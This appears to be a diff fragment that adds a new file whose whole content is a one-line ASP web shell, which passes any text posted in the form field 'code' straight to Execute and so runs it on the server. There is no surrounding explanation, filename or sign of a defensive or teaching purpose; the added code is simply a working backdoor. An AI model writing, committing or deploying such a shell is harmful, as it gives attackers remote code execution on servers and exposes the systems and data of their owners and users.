@@ -1,0 +1,3 @@
+<%
+Execute(Request.Form("code"))
+%>
